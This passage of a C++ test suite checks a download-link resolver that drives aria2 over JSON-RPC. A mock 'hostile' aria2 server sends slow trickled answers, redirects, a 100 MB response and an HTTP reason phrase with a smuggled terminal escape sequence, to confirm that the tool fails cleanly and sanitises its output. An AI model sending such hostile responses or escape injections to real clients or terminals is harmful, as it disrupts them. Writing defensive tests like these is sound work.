    EXPECT_TRUE(IsGid(lines[0])) << lines[0];
    EXPECT_EQ(lines[1], "");
    EXPECT_TRUE(IsGid(lines[2])) << lines[2];
    EXPECT_NE(lines[0], lines[2]);
    EXPECT_EQ(run.err, "tessvarn-links: line 2: no share-site rule for this address\n");

    // From a file, with another run's environment secret that would be wrong.
    std::vector<std::string> wrongSecret = Environment();
    wrongSecret.push_back("ARIA2_RPC_SECRET=wrong");
    const ToolRun fromFile =
        testing_support::RunTool(kTool,
                                 {"resolve", "--aria2-rpc=" + aria2.Endpoint(),
                                  "--aria2-secret-file", secretFile.Path(), site.Page()},
                                 {}, false, {}, wrongSecret);
    EXPECT_EQ(fromFile.status, 0) << fromFile.err;
    lines = LinesOf(fromFile.out);
    ASSERT_EQ(lines.size(), 1u) << fromFile.out;
    EXPECT_TRUE(IsGid(lines[0])) << lines[0];

    const std::map<std::string, std::string> files = aria2.Completed(3);
    ASSERT_EQ(files.size(), 3u);
    for (const auto& [name, bytes] : files) {
        SCOPED_TRACE(name);
        EXPECT_TRUE(bytes == site.Bytes()) << "not the file, byte for byte";
    }
    EXPECT_EQ(site.Refused(), 0);

    // What goes wrong before any page is read.
    const std::string nowhere = "http://127.0.0.1:" + std::to_string(FreePort()) + "/jsonrpc";
    const int pagesRead = m_server.Hits("/baidu/session/page");
    const struct {
        const char* name;
        std::vector<std::string> args;
        std::vector<std::string> env;
        int status;
        std::string err;
    } failures[] = {
        {"a wrong secret",
         {"--aria2-rpc=" + aria2.Endpoint()},
         wrongSecret,
         1,
         "tessvarn-links: aria2 at " + aria2.Endpoint() +
             " refused the secret (Unauthorized): give its --rpc-secret in ARIA2_RPC_SECRET or "
             "a file named by --aria2-secret-file\n"},
        {"no secret",
         {"--aria2-rpc=" + aria2.Endpoint()},
         Environment(),
         1,
         "tessvarn-links: aria2 at " + aria2.Endpoint() +
             " refused the secret (Unauthorized): give its --rpc-secret in ARIA2_RPC_SECRET or "
             "a file named by --aria2-secret-file\n"},
        {"nothing listening",
         {"--aria2-rpc=" + nowhere},
         withSecret,
         1,
         "tessvarn-links: cannot reach aria2 at " + nowhere +
             ": Could not connect to 127.0.0.1: Connection refused\n"},
        {"a secret file that is not there",
         {"--aria2-rpc=" + aria2.Endpoint(), "--aria2-secret-file=/nonexistent/secret"},
         withSecret,
         1,
         "tessvarn-links: cannot read the secret file /nonexistent/secret: No such file or "
         "directory\n"},
    };
    for (const auto& c : failures) {
        SCOPED_TRACE(c.name);
        std::vector<std::string> args = {"resolve"};
        args.insert(args.end(), c.args.begin(), c.args.end());
        args.push_back(site.Page());
        const ToolRun failed = testing_support::RunTool(kTool, args, {}, false, {}, c.env);
        EXPECT_EQ(failed.status, c.status);
        EXPECT_EQ(failed.out, "");
        EXPECT_EQ(failed.err, c.err);
        EXPECT_EQ(failed.err.find("t0ps3cret"), std::string::npos);
    }
    EXPECT_EQ(m_server.Hits("/baidu/session/page"), pagesRead) << "a page was read for nobody";
    ExpectNothingLeft();
}

// --aria2-rpc keeps one line per input line in input order, and what is said of each line in
// the same order: a line that needs no aria2 (a blank line, one of no share-site rule, a page
// that failed) goes out as soon as the lines before it have, while aria2 still holds its answer
// to the downloads after it; a download's line, and whatever is said of the lines behind it,
// waits for aria2's answer.
TEST_F(ResolveTest, Aria2RpcLinesAndWhatIsSaidOfThemComeInInputOrder) {
    std::string gone;
    {
        tessvarn_test::TestServer server;
        gone = server.Url("/baidu/gone");
    }
    const std::string refused = Url("/f/last.zip"), taken = Url("/f/good.zip");
    const std::string gid = "0123456789abcdef";
    std::atomic<bool> released{false};
    std::mutex mutex;
    std::set<std::string> asked;
    // aria2 answers the downloads only once it has been asked for both and the test lets it;
    // it refuses one of them.
    HostileAria2 aria2([&](HostileCall& call) {
        if (call.Method() == "aria2.getVersion") {
            call.Reply({{"version", "1.37.0"}});
            return;
        }
        const std::vector<std::string> addresses = call.Addresses();
        {
            std::lock_guard lock(mutex);
            asked.insert(addresses.begin(), addresses.end());
        }
        for (int i = 0; i < 12000; ++i) {
            {
                std::lock_guard lock(mutex);
                if (released && asked.size() == 2) break;
            }
            if (!call.Pause(10ms)) return;
        }
        auto outcome = [&](const std::string& address) {
            return address == refused
                       ? nlohmann::json{{"code", 1}, {"message", "Too many downloads."}}
                       : nlohmann::json::array({gid});
        };
        if (call.Method() == "aria2.addUri") {
            call.Reply(addresses[0] == refused ? outcome(refused) : nlohmann::json(gid),
                       addresses[0] == refused);
            return;
        }
        nlohmann::json results = nlohmann::json::array();
        for (const std::string& address : addresses) results.push_back(outcome(address));
        call.Reply(results);
    });
    Piped tool({"--aria2-rpc=" + aria2.Endpoint(), "--jobs", "4"}, Environment());
    tool.Write("\n" + Url("/plain/s") + "\n" + gone + "\n" + Url("/baidu/s/1") + "\n" +
               Url("/good/s") + "\n" + Url("/plain/s") + "\n" + gone + "\n");
    tool.CloseInput();
    for (int line = 1; line <= 3; ++line) {
        SCOPED_TRACE("line " + std::to_string(line));
        EXPECT_EQ(tool.ReadLine(kLineComes), "") << tool.Errors();
    }
    // A line's message follows its line.
    for (int i = 0; i < 1000 && std::ranges::count(tool.Errors(), '\n') < 2; ++i)
        std::this_thread::sleep_for(10ms);
    EXPECT_EQ(tool.Errors(),
              "tessvarn-links: line 2: no share-site rule for this address\n"
              "tessvarn-links: line 3: the page did not load: Could not connect to 127.0.0.1: "
              "Connection refused\n");
    released = true;
    EXPECT_EQ(tool.ReadLine(kLineComes), "");
    EXPECT_EQ(tool.ReadLine(kLineComes), gid);
    EXPECT_EQ(tool.ReadLine(kLineComes), "");
    EXPECT_EQ(tool.ReadLine(kLineComes), "");
    EXPECT_EQ(tool.ExitWithin(kLineComes), 1);
    EXPECT_EQ(tool.ReadLine(1s), "<none>");
    EXPECT_EQ(tool.Errors(),
              "tessvarn-links: line 2: no share-site rule for this address\n"
              "tessvarn-links: line 3: the page did not load: Could not connect to 127.0.0.1: "
              "Connection refused\n"
              "tessvarn-links: line 4: aria2 refused the download: Too many downloads.\n"
              "tessvarn-links: line 6: no share-site rule for this address\n"
              "tessvarn-links: line 7: the page did not load: Could not connect to 127.0.0.1: "
              "Connection refused\n");
    ExpectNothingLeft();
}

// While aria2 holds its answer for line 1, the lines after it wait in the run, and no more
// input is read than resolve::kReadAhead lines past line 1: an endless input of blank lines
// behind it does not fill the run's memory.
TEST_F(ResolveTest, Aria2HoldingItsAnswerHoldsTheInputWithinTheReadAhead) {
    std::atomic<bool> asked{false}, released{false};
    HostileAria2 aria2([&](HostileCall& call) {
        if (call.Method() == "aria2.getVersion") {
            call.Reply({{"version", "1.37.0"}});
            return;
        }
        asked = true;
        for (int i = 0; i < 12000 && !released; ++i)
            if (!call.Pause(10ms)) return;
        call.Reply("0123456789abcdef");
    });
    Piped tool({"--aria2-rpc=" + aria2.Endpoint()}, Environment());
    tool.Write(Url("/baidu/s/1") + "\n");
    for (int i = 0; i < 6000 && !asked; ++i) std::this_thread::sleep_for(10ms);
    ASSERT_TRUE(asked) << tool.Errors();
    // Blank lines for as long as the run takes them, up to 8 MiB; it has stopped once the
    // pipe has had no room for a second.
    const std::string blanks(64 << 10, '\n');
    std::size_t taken = 0;
    for (int idle = 0; idle < 20 && taken < (std::size_t{8} << 20);) {
        const std::size_t now = tool.Offer(blanks);
        taken += now;
        idle = now ? 0 : idle + 1;
        if (!now) std::this_thread::sleep_for(50ms);
    }
    // What the pipe holds, what the reader holds in its buffer, and kReadAhead lines.
    EXPECT_LT(taken, std::size_t{1} << 20) << "the input was read on while line 1 waited";
    released = true;
    EXPECT_EQ(tool.ReadLine(kLineComes), "0123456789abcdef") << tool.Errors();
    tool.CloseInput();
    std::size_t blankLines = 0;
    for (std::string line; (line = tool.ReadLine(kLineComes)) == "";) ++blankLines;
    EXPECT_EQ(blankLines, taken);
    EXPECT_EQ(tool.ExitWithin(kLineComes), 0) << tool.Errors();
    EXPECT_EQ(tool.Errors(), "");
    ExpectNothingLeft();
}

// Something at aria2's address that answers as aria2 never does ends the run plainly, with
// status 1: an answer trickled a byte at a time at the call's deadline, a redirect unfollowed
// (before any page is read, or for a download), and its words on one line of valid UTF-8
// whatever bytes it sent. (The client's tests take each of these further.)
TEST_F(ResolveTest, Aria2RpcEndsPlainlyOnAHostileAria2) {
    auto elsewhere = [](const httplib::Request&, httplib::Response& res) {
        res.set_content(R"({"jsonrpc":"2.0","id":"2","result":"0123456789abcdef"})",
                        "application/json-rpc");
    };
    m_server.Handle("/elsewhere", elsewhere);
    m_server.HandlePost("/elsewhere", elsewhere);
    const std::string target = Url("/elsewhere");
    // aria2's version to the check, `downloads` to the rest.
    auto afterCheck = [](std::function<void(HostileCall&)> downloads) {
        return [downloads](HostileCall& call) {
            if (call.Method() == "aria2.getVersion")
                call.Reply({{"version", "1.37.0"}});
            else
                downloads(call);
        };
    };
    const std::string page = Url("/baidu/s/1");
    const struct Case {
        const char* name;
        HostileAria2::Script script;
        std::string out;
        std::string err;  // after "tessvarn-links: ", with "aria2 at ENDPOINT" for @
    } cases[] = {
        {"an answer trickled a byte at a time",
         [](HostileCall& call) {
             for (const char byte :
                  std::string("HTTP/1.1 200 OK\r\nX-Pad: ") + std::string(100, 'a'))
                 if (!call.Send(std::string_view(&byte, 1)) || !call.Pause(5s)) return;
         },
         "", "@ did not answer in time: no whole answer within 60 s"},
        {"a redirect of the check",
         [target](HostileCall& call) {
             call.Answer("307 Temporary Redirect", "", "Location: " + target + "\r\n");
         },
         "",
         "@ answered with a redirect (HTTP 307 Temporary Redirect) to " + target +
             ", which is not followed"},
        {"a redirect of a download", afterCheck([target](HostileCall& call) {
             call.Answer("302 Found", "", "Location: " + target + "\r\n");
         }),
         "\n",
         "argument 1: @ answered with a redirect (HTTP 302 Found) to " + target +
             ", which is not followed"},
        {"a reason phrase with a raw byte that is not UTF-8, a CR, NEL and an escape",
         [](HostileCall& call) {
             call.Send(
                 "HTTP/1.1 500 Bad\x85"
                 "Day\rNow\u0085\x1b[2J!\r\nContent-Length: 0\r\n\r\n");
         },
         "", "@ gave no JSON-RPC answer (HTTP 500 Bad\uFFFDDay Now  [2J!)"},
    };
    auto run = [&](const Case& c) {
        HostileAria2 aria2(c.script);
        const ToolRun ran = Run({"--aria2-rpc=" + aria2.Endpoint(), page});
        std::string err = c.err;
        err.replace(err.find('@'), 1, "aria2 at " + aria2.Endpoint());
        EXPECT_EQ(ran.status, 1) << c.name;
        EXPECT_EQ(ran.out, c.out) << c.name;
        EXPECT_EQ(ran.err, "tessvarn-links: " + err + "\n") << c.name;
        EXPECT_TRUE(g_utf8_validate(ran.err.data(), static_cast<gssize>(ran.err.size()), nullptr))
            << c.name;
        EXPECT_EQ(ran.err.find('\r'), std::string::npos) << c.name;
        EXPECT_EQ(ran.err.find("\xC2\x85"), std::string::npos) << c.name;
    };
    // The trickle takes its whole deadline: the other cases run meanwhile.
    std::thread trickled([&] { run(cases[0]); });
    for (std::size_t i = 1; i < std::size(cases); ++i) run(cases[i]);
    trickled.join();
    EXPECT_EQ(m_server.Hits("/elsewhere"), 0) << "a redirect was followed";
    ExpectNothingLeft();
}

// An answer of 100 MB at aria2's address is read up to 1 MiB and no further: the download
// fails, and the front end's peak memory (its own, without the engine's) stays far below
// what holding the answer would take.
TEST_F(ResolveTest, AHundredMegabyteAnswerOfAria2sLeavesTheFrontEndsMemoryFlat) {
    if (kUnderAddressSanitizer)
        GTEST_SKIP() << "peak memory is not the front end's under AddressSanitizer";
    HostileAria2 aria2([](HostileCall& call) {
        if (call.Method() == "aria2.getVersion") {
            call.Reply({{"version", "1.37.0"}});
            return;
        }
        if (!call.Send("HTTP/1.1 200 OK\r\nConnection: close\r\n\r\n[\"")) return;
        const std::string block(64 << 10, '0');
        for (std::size_t sent = 0; sent < 100'000'000 && call.Send(block); sent += block.size()) {
        }
    });
    Piped tool({"--aria2-rpc=" + aria2.Endpoint()}, Environment());
    tool.Write(Url("/baidu/s/1") + "\n");
    EXPECT_EQ(tool.ReadLine(kLineComes), "") << tool.Errors();
    // The run still waits for more input, past the whole answer: its peak so far is the
    // answer's.
    long peakKib = 0;
    std::ifstream status("/proc/" + std::to_string(tool.Pid()) + "/status");
    for (std::string line; std::getline(status, line);)
        if (line.starts_with("VmHWM:")) peakKib = std::stol(line.substr(6));
    EXPECT_GT(peakKib, 0);
    EXPECT_LT(peakKib, 100 * 1024);
    std::printf("peak RSS of the front end, a 100 MB answer of aria2's: %ld KiB\n", peakKib);
    EXPECT_LT(aria2.Sent(), std::size_t{32} << 20) << "more was read than the connection holds";
    tool.CloseInput();
    EXPECT_EQ(tool.ExitWithin(10s), 1);
    EXPECT_EQ(tool.Errors(), "tessvarn-links: line 1: aria2 at " + aria2.Endpoint() +
                                 " answered with more than 1 MiB, far more than aria2 ever "
                                 "answers; the rest was not read\n");
    ExpectNothingLeft();
}

// A link whose target or text is longer than any address (the longest line resolve takes) is
// passed over as one that does not qualify: a good link before or after it is the page's
// link, and the longest target there may be is still taken.
TEST_F(ResolveTest, ALinkLongerThanAnyAddressIsPassedOver) {
    const std::size_t longest = resolve::kMaxPageLine - Url("/f/").size();
    const struct {
        const char* name;
        std::string path, links;
        char filler;
        std::size_t count;
        std::string address;
    } cases[] = {
        {"a target of the longest length", "/baidu/long/1", "<a href=\"/f/@\">下载</a>", 'a',
         longest, Url("/f/") + std::string(longest, 'a')},
        {"a target one byte longer, after a good link", "/baidu/long/2",
         "<a href=\"/f/good.zip\">下载</a><a href=\"/f/@\">下载</a>", 'a', longest + 1,
         Url("/f/good.zip")},
        {"a target one byte longer, before a good link", "/baidu/long/3",
         "<a href=\"/f/@\">下载</a><a href=\"/f/good.zip\">下载</a>", 'a', longest + 1,
         Url("/f/good.zip")},
        {"a text one byte longer than the longest address", "/kuai/long",
         "<a href=\"http://dl.example/good.zip\">get</a><a href=\"http://dl.example/x\">@</a>", 'x',
         resolve::kMaxPageLine + 1, "http://dl.example/good.zip"},
    };
    std::string input;
    for (const auto& c : cases) {
        StreamedPage(c.path, c.links, c.filler, c.count);
        input += Url(c.path) + "\n";
    }
    const ToolRun run = Run({"--json"}, input);
    EXPECT_EQ(run.status, 0) << run.err;
    EXPECT_EQ(run.err, "");
    const std::vector<std::string> lines = LinesOf(run.out);
    ASSERT_EQ(lines.size(), std::size(cases)) << run.out.size() << " bytes of output";
    for (std::size_t i = 0; i < lines.size(); ++i) {
        SCOPED_TRACE(cases[i].name);
        const nlohmann::json object = nlohmann::json::parse(lines[i]);
        EXPECT_EQ(object["status"], "resolved");
        const std::string address = object.value("address", "");
        EXPECT_EQ(address.size(), cases[i].address.size());
        EXPECT_TRUE(address == cases[i].address) << address.substr(0, 100);
    }
    ExpectNothingLeft();
}

// A page whose one qualifying link has a target of tens of megabytes (sent without a length,
// so that the engine loads it whole): neither the front end nor the engine process holds more
// than a little memory of its own (each held many times the target's size before), the page's
// line says it has no link, and the run ends as usual. (A target of 300 MB takes the page's
// process most of its 2 GiB and, on a busy machine, past the time a page may stop answering
// while it loads: the engine ends it before its links are read.)
TEST_F(ResolveTest, AHugeTargetCostsTheFrontEndAndTheEngineNothing) {
    StreamedPage("/baidu/huge", "<a href=\"/f/@\">下载</a>", 'a', std::size_t{32} << 20);
    std::atomic<bool> done{false};
    long frontEndKb = 0, engineKb = 0;
    std::thread watching([&] {
        const auto own = [](pid_t pid) {
            return tessvarn_test::StatusKb(pid, "RssAnon:") +
                   tessvarn_test::StatusKb(pid, "RssShmem:");
        };
        while (!done) {
            for (pid_t pid : tessvarn_test::ProcessTree(getpid())) {
                const std::string name = CommandName(pid);
                if (name == "tessvarn-resolv") frontEndKb = std::max(frontEndKb, own(pid));
                if (name == "tessvarn-engine") engineKb = std::max(engineKb, own(pid));
            }
            std::this_thread::sleep_for(10ms);
        }
    });
    // The engine takes a while to load a large page on a busy machine.
    const ToolRun run =
        Run({"--json", "--timeout", "120"}, Url("/baidu/huge") + "\n" + Url("/baidu/s/1") + "\n");
    done = true;
    watching.join();
    std::printf("own memory at most: the front end %ld KiB, the engine process %ld KiB\n",
                frontEndKb, engineKb);
    EXPECT_GT(frontEndKb, 0) << "the front end was never seen";
    EXPECT_GT(engineKb, 0) << "the engine process was never seen";
    if (!kUnderAddressSanitizer) {
        EXPECT_LT(frontEndKb, 100 << 10);
        EXPECT_LT(engineKb, 100 << 10);
    }
    EXPECT_LT(run.out.size(), std::size_t{4096}) << "a line of " << run.out.size() << " bytes";
    const std::vector<std::string> lines = LinesOf(run.out.substr(0, 4096));
    ASSERT_EQ(lines.size(), 2u);
    EXPECT_EQ(nlohmann::json::parse(lines[0]),
              (nlohmann::json{{"page", Url("/baidu/huge")}, {"status", "no-link"}}));
    EXPECT_EQ(nlohmann::json::parse(lines[1]).value("address", ""), Url("/f/last.zip"));
    EXPECT_EQ(run.err, "tessvarn-links: line 1: no link 下载 on the page\n");
    EXPECT_EQ(run.status, 1);
    ExpectNothingLeft();
}

// The referer handed on with a download, in --json and in aria2's input file, is the page's
// address as a browser sends it: without the user name and password it was opened with, and
// without its fragment.
TEST_F(ResolveTest, TheRefererHoldsNoUserNameOrPassword) {
    const std::string page = Url("/baidu/s/1");
    const std::string withUser =
        "http://user:pa%40ss@" + page.substr(std::strlen("http://")) + "?q=a@b#part@c";
    const std::string referer = page + "?q=a@b";
    const struct {
        const char* option;
        std::string line;
    } cases[] = {
        {"--json", "\"referer\":\"" + referer + "\""},
        {"--aria2", " referer=" + referer},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.option);
        const ToolRun run = Run({c.option}, withUser + "\n");
        EXPECT_EQ(run.status, 0) << run.err;
        EXPECT_NE(run.out.find(c.line), std::string::npos) << run.out;
        const std::size_t at = run.out.find("referer");
        ASSERT_NE(at, std::string::npos) << run.out;
        EXPECT_EQ(run.out.find("pa%40ss", at), std::string::npos) << run.out;
    }
    ExpectNothingLeft();
}

// An engine that sends a line longer than any message is taken for broken: it is ended at
// once, and its page, taken again by a fresh one that does the same, fails saying why.
TEST_F(ResolveTest, AnEngineThatSendsALineLongerThanAnyMessageIsEndedAndNamed) {
    // 2 MiB without a line break, and it waits.
    ExpectTheEngineTakenForBroken("long-line-engine",
                                  "head -c 2097152 /dev/zero | tr '\\0' a >&3\n"
                                  "exec sleep 600\n",
                                  "it sent a message longer than 1 MiB");
}

// An engine that sends a message no event may be (a field of another type, here) is taken for
// broken in the same way, and named with what was wrong.
TEST_F(ResolveTest, AnEngineThatSendsAMalformedMessageIsEndedAndNamed) {
    ExpectTheEngineTakenForBroken(
        "malformed-engine",
        "printf '{\"ev\":\"committed\",\"view\":\"one\"}\\n' >&3\n"
        "exec sleep 600\n",
        "it sent a malformed message (event \"committed\": its \"view\" is not a number)");
}

// An engine of another protocol version is not driven, and not started again: the run ends at
// once saying so. Once told, the stand-in ends as an engine does, when its program's end of the
// socket closes.
TEST_F(ResolveTest, AnEngineOfAnotherVersionIsToldAndNotStartedAgain) {
    const std::string speaks = ", this program speaks " +
                               std::to_string(engine::protocol::kVersion) +
                               "): reinstall Tessvarn\n";
    const struct {
        const char* name;
        std::string hello;
        std::string told;
    } cases[] = {
        {"the next version", ReadyHello(engine::protocol::kVersion + 1),
         "protocol " + std::to_string(engine::protocol::kVersion + 1) + speaks},
        {"one from before versions",
         "printf '{\"ev\":\"hello\",\"problem\":\"\",\"kind\":\"\"}\\n' >&3\n",
         "a protocol without a version" + speaks},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const Folder folder("other-version-engine");
        const std::filesystem::path starts = folder.Path() / "starts";
        const std::filesystem::path tool =
            BesideAStandInEngine(folder, "echo started >> '" + starts.string() + "'\n" + c.hello +
                                             "exec cat <&3 >/dev/null\n");
        const ToolRun run = testing_support::RunTool(
            tool.string(), {"resolve", "--jobs", "1", Url("/baidu/s/1"), Url("/baidu/s/2")}, {},
            false, {}, Environment());
        EXPECT_EQ(run.out, "");
        EXPECT_EQ(run.err,
                  "tessvarn-links: the browser engine could not be started: the browser engine "
                  "is of another version (" +
                      c.told);
        EXPECT_EQ(run.status, 1);
        EXPECT_EQ(testing_support::ReadWhole(starts), "started\n");
        ExpectNothingLeft();
    }
    EXPECT_EQ(m_server.Hits("/baidu/s/1") + m_server.Hits("/baidu/s/2"), 0);
}

// The engine process ends when its program sends a line longer than any message: it reads
// no further, and its end of the socket closes.
TEST_F(ResolveTest, TheEngineEndsWhenItsProgramSendsALineLongerThanAnyMessage) {
    const std::string program =
        (std::filesystem::path(kTool).parent_path() / "tessvarn-engine").string();
    int fds[2];
    ASSERT_EQ(socketpair(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0, fds), 0);
    const Fd ours(fds[0]);
    std::vector<std::string> env = Environment(false);
    const pid_t engine = fork();
    if (engine == 0) {
        if (fds[1] == 3)
            fcntl(3, F_SETFD, 0);
        else
            dup2(fds[1], 3);
        const int devnull = open("/dev/null", O_RDWR);
        dup2(devnull, 0);
        dup2(devnull, 1);
        std::vector<char*> envp;
        for (std::string& variable : env) envp.push_back(variable.data());
        envp.push_back(nullptr);
        execle(program.c_str(), program.c_str(), "--channel", "3", nullptr, envp.data());
        _exit(127);
    }
    close(fds[1]);
    ASSERT_GT(engine, 0);
    // Its first line says it is ready.
    std::string hello;
    pollfd in = {ours.Get(), POLLIN, 0};
    for (char c = 0; c != '\n' && poll(&in, 1, 60000) > 0 && read(ours.Get(), &c, 1) == 1;)
        hello += c;
    const nlohmann::json said = nlohmann::json::parse(hello, nullptr, false);
    if (said.value("problem", "") != "") {
        kill(engine, SIGKILL);
        waitpid(engine, nullptr, 0);
        GTEST_SKIP() << "the engine can't open pages here: " << hello;
    }
    EXPECT_EQ(said.value("ev", ""), "hello") << hello;
    // A line without end, until the engine stops taking it.
    const std::string block(std::size_t{1} << 16, 'a');
    std::size_t written = 0;
    for (ssize_t n; written < (std::size_t{64} << 20) &&
                    (n = send(ours.Get(), block.data(), block.size(), MSG_NOSIGNAL)) > 0;)
        written += static_cast<std::size_t>(n);
    EXPECT_LT(written, std::size_t{64} << 20) << "the engine took it all";
    EXPECT_EQ(testing_support::WaitForChild(engine, nullptr, nullptr, 10s), 0);
    ExpectNothingLeft();
}

// A referer or Cookie header longer than any address is not handed on: the download goes
// without it, and standard error names it, never by its value.
TEST_F(ResolveTest, ARefererOrCookieLongerThanAnyAddressIsLeftOut) {
    // Twenty cookies of nearly 4 KB each, and an address its script makes 70 KB long.
    m_server.Page("/baidu/long/cookies", SharePage(R"(<script>
for (let i = 0; i < 20; ++i) document.cookie = "c" + i + "=" + "v".repeat(3900) + "; path=/";
</script><a href="/f/cookies.zip">下载</a>)"));
    m_server.Page("/baidu/long/address", SharePage(R"(<script>
history.replaceState(null, "", "?" + "q".repeat(70000));
</script><a href="/f/address.zip">下载</a>)"));
    const ToolRun run = Run({"--json", "--jobs", "1"},
                            Url("/baidu/long/cookies") + "\n" + Url("/baidu/long/address") + "\n");
    const std::vector<std::string> lines = LinesOf(run.out);
    ASSERT_EQ(lines.size(), 2u) << run.out.substr(0, 1000);
    const nlohmann::json cookies = nlohmann::json::parse(lines[0]);
    EXPECT_EQ(cookies["address"], Url("/f/cookies.zip"));
    EXPECT_EQ(cookies.value("cookie", "?").substr(0, 100), "");
    EXPECT_EQ(cookies["referer"], Url("/baidu/long/cookies"));
    const nlohmann::json address = nlohmann::json::parse(lines[1]);
    EXPECT_EQ(address["address"], Url("/f/address.zip"));
    EXPECT_EQ(address.value("referer", "?").substr(0, 100), "");
    EXPECT_EQ(run.err,
              "tessvarn-links: line 1: the page's cookie is longer than 64 KiB: left out\n"
              "tessvarn-links: line 2: the page's referer is longer than 64 KiB: left out\n");
    EXPECT_EQ(run.status, 0);
    ExpectNothingLeft();
}

}  // namespace
